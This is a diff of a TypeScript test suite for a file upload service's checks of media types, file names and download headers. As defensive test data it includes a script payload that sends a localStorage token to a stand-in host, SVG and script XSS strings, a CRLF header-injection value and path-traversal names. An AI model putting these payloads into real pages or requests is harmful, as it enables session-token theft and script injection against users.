@@ -7,7 +7,7 @@ import Database from 'better-sqlite3';
 import type { FastifyInstance } from 'fastify';
 import { inicioDelDia, nombreSeguro, tipoMedioSeguro } from '../src/domain/archivos.ts';
 import { CARPETA_MIGRACIONES, migrar, type Db } from '../src/plugins/db.ts';
-import { disposicion } from '../src/routes/control-tareas/index.ts';
+import { disposicion } from '../src/routes/descargas.ts';
 import { cargarFixture } from '../seed/fixture.ts';
 import { fixtureTareas } from './fixture-tareas.ts';
 import { cliente, crearApp, cuerpoMultipart, fixtureBase, ID, tokenDe, type ParteArchivo } from './helpers.ts';
@@ -285,21 +285,45 @@ describe('file names and media types', () => {
     for (const [nombre, esperado] of casos) assert.equal(nombreSeguro(nombre), esperado, JSON.stringify(nombre));
   });
 
-  it('keeps a plain media type, in lower case, and stores anything else as bytes', () => {
-    const casos: Array<[string | undefined, string]> = [
-      ['application/pdf', 'application/pdf'],
-      ['IMAGE/JPEG', 'image/jpeg'],
+  it('keeps only passive media types whose bytes agree, and stores anything else as bytes', () => {
+    const JPEG = Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 0x10]);
+    const PNG = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0]);
+    const ZIP = Buffer.from('PK\u0003\u0004resto', 'latin1');
+    const HEIC = Buffer.from('\u0000\u0000\u0000\u0018ftypheic\u0000\u0000', 'latin1');
+    const HTML = Buffer.from('<script>fetch("//x/?" + localStorage.token)</script>');
+    const casos: Array<[string | undefined, Buffer, string]> = [
+      ['application/pdf', Buffer.from('%PDF-1.7 ...'), 'application/pdf'],
+      ['IMAGE/JPEG', JPEG, 'image/jpeg'],
+      ['image/png', PNG, 'image/png'],
+      ['image/heic', HEIC, 'image/heic'],
       [
         'application/vnd.openxmlformats-officedocument.wordprocessingml.document',
+        ZIP,
         'application/vnd.openxmlformats-officedocument.wordprocessingml.document',
       ],
-      ['text/plain; charset=utf-8', 'application/octet-stream'],
-      ['text/html\r\nX-Otro: 1', 'application/octet-stream'],
-      ['imagen', 'application/octet-stream'],
-      ['', 'application/octet-stream'],
-      [undefined, 'application/octet-stream'],
+      ['text/plain', HTML, 'text/plain'],
+      // A passive type whose bytes say otherwise.
+      ['image/png', HTML, 'application/octet-stream'],
+      ['image/jpeg', PNG, 'application/octet-stream'],
+      ['application/pdf', HTML, 'application/octet-stream'],
+      // Types a browser would run or render as a page.
+      ['text/html', HTML, 'application/octet-stream'],
+      ['image/svg+xml', Buffer.from('<svg onload="alert(1)"/>'), 'application/octet-stream'],
+      ['application/javascript', HTML, 'application/octet-stream'],
+      ['application/xhtml+xml', HTML, 'application/octet-stream'],
+      ['text/plain; charset=utf-8', HTML, 'application/octet-stream'],
+      ['text/html\r\nX-Otro: 1', HTML, 'application/octet-stream'],
+      ['constructor', HTML, 'application/octet-stream'],
+      ['', JPEG, 'application/octet-stream'],
+      [undefined, JPEG, 'application/octet-stream'],
     ];
-    for (const [tipo, esperado] of casos) assert.equal(tipoMedioSeguro(tipo), esperado, JSON.stringify(tipo));
+    for (const [tipo, bytes, esperado] of casos) {
+      assert.equal(
+        tipoMedioSeguro(tipo, bytes),
+        esperado,
+        `${JSON.stringify(tipo)} ${bytes.subarray(0, 8).toString('hex')}`,
+      );
+    }
   });
 
   it('writes any name into Content-Disposition as plain ASCII that reads back to the name', () => {
@@ -333,11 +357,20 @@ describe('the upload and download routes', () => {
   after(() => app.close());
   const token = () => tokenDe(app, ID.MENSAJERO);
 
-  it('serves each file with its stored media type, nosniff and its name, and stores names as data only', async () => {
+  it('serves each file as a sandboxed download of a passive type, and stores names as data only', async () => {
     const partes: ParteArchivo[] = [
       { nombre: 'txt.\u202eexe', tipo: 'text/plain', bytes: 'hola' },
-      { nombre: '../../etc/foto.png', tipo: 'IMAGE/PNG', bytes: Buffer.from([0x89, 0x50, 0x4e, 0x47]) },
+      {
+        nombre: '../../etc/foto.png',
+        tipo: 'IMAGE/PNG',
+        bytes: Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0]),
+      },
       { nombre: 'página.html', tipo: 'text/html', bytes: '<script>alert(1)</script>' },
+      {
+        nombre: 'dibujo.svg',
+        tipo: 'image/svg+xml',
+        bytes: '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>',
+      },
       { nombre: 'sin tipo', tipo: '', bytes: Buffer.from([1, 2, 3]) },
     ];
     const r = await subir(app, ID.MENSAJERO, 21, partes);
@@ -348,15 +381,28 @@ describe('the upload and download routes', () => {
       [
         ['txt.exe', 'text/plain'],
         ['foto.png', 'image/png'],
-        ['página.html', 'text/html'],
+        ['página.html', 'application/octet-stream'],
+        ['dibujo.svg', 'application/octet-stream'],
         ['sin tipo', 'application/octet-stream'],
       ],
     );
+    // A file stored before types were checked is checked again when it is sent.
+    const viejo = app.db
+      .prepare(
+        "INSERT INTO archivos (tarea_id, empleado_id, nombre, type, tamano, created_at) VALUES (21, 1, 'viejo.html', 'text/html', 3, '2024-01-01')",
+      )
+      .run().lastInsertRowid;
+    app.db
+      .prepare('INSERT INTO archivos_contenido (archivo_id, contenido) VALUES (?, ?)')
+      .run(viejo, Buffer.from('<b>'));
+    nuevos.push({ id: Number(viejo), nombre: 'viejo.html', type: 'application/octet-stream' });
+    partes.push({ nombre: 'viejo.html', tipo: 'text/html', bytes: '<b>' });
     for (const [i, a] of nuevos.entries()) {
       const bajada = await cliente(app, token()).get(`${BASE}/21/documentos/${a.id}`);
       assert.equal(bajada.statusCode, 200, a.nombre);
       assert.equal(bajada.headers['content-type'], a.type, a.nombre);
       assert.equal(bajada.headers['x-content-type-options'], 'nosniff', a.nombre);
+      assert.equal(bajada.headers['content-security-policy'], "sandbox; default-src 'none'", a.nombre);
       assert.equal(bajada.headers['content-disposition'], disposicion(a.nombre), a.nombre);
       assert.deepEqual(bajada.rawPayload, Buffer.from(partes[i].bytes), a.nombre);
     }
